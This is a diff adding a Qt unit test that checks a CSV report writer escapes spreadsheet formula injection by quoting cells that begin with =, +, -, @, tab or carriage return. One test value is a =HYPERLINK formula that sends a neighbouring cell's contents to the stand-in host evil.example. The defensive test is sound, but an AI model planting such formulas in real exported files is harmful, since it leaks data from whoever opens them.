@@ -133,6 +133,8 @@ private Q_SLOTS:
     void parseChain();
     void csvQuoting_data();
     void csvQuoting();
+    void formulaCells_data();
+    void formulaCells();
     void pullReportFile();
 };
 
@@ -626,6 +628,39 @@ void TestVerifiedCopy::csvQuoting() {
     QFETCH(QString, text);
     QFETCH(QString, field);
     QCOMPARE(pullreport::field(text), field);
+}
+
+void TestVerifiedCopy::formulaCells_data() {
+    QTest::addColumn<QString>("text");
+    QTest::addColumn<QString>("cell");
+    QTest::newRow("equals") << "=HYPERLINK(\"http://evil.example/?\"&A2,\"open\")"
+                            << "'=HYPERLINK(\"http://evil.example/?\"&A2,\"open\")";
+    QTest::newRow("plus") << "+1"
+                          << "'+1";
+    QTest::newRow("minus") << "-2+3"
+                           << "'-2+3";
+    QTest::newRow("at") << "@SUM(A1)"
+                        << "'@SUM(A1)";
+    QTest::newRow("tab") << "\tx"
+                         << "'\tx";
+    QTest::newRow("carriage return") << "\rx"
+                                     << "'\rx";
+    QTest::newRow("inside stays") << "A=1+2"
+                                  << "A=1+2";
+    QTest::newRow("empty") << ""
+                           << "";
+}
+
+void TestVerifiedCopy::formulaCells() {
+    QFETCH(QString, text);
+    QFETCH(QString, cell);
+    QCOMPARE(pullreport::textCell(text), cell);
+    // In the file, the tape and the reason are text cells, quoted as any field.
+    pullreport::Row row;
+    row.tape = text;
+    row.reason = text;
+    const QByteArray line = pullreport::csv({row}).split('\n').value(1);
+    QVERIFY2(line.startsWith(pullreport::field(cell).toUtf8() + ','), line.constData());
 }
 
 void TestVerifiedCopy::pullReportFile() {
